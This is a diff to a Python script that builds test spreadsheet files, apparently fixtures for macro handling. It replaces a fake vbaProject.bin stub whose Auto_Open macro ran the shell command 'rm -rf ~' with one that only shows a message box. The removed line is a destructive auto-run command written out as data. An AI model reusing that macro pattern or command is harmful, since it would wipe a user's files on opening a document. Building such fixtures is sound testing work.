@@ -46,7 +46,7 @@ book.save(out / "plain.xlsx")
 with zipfile.ZipFile(out / "plain.xlsx") as src, zipfile.ZipFile(out / "macro.xlsx", "w", zipfile.ZIP_DEFLATED) as dst:
     for item in src.infolist():
         dst.writestr(item, src.read(item.filename))
-    dst.writestr("xl/vbaProject.bin", b"\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1" + b"Sub Auto_Open()\r\nShell \"rm -rf ~\"\r\nEnd Sub\r\n")
+    dst.writestr("xl/vbaProject.bin", b"\xd0\xcf\x11\xe0\xa1\xb1\x1a\xe1" + b"Sub Auto_Open()\r\nMsgBox \"makro\"\r\nEnd Sub\r\n")
 
 # .xls through xlwt: the same content.
 xbook = xlwt.Workbook(encoding="utf-8")
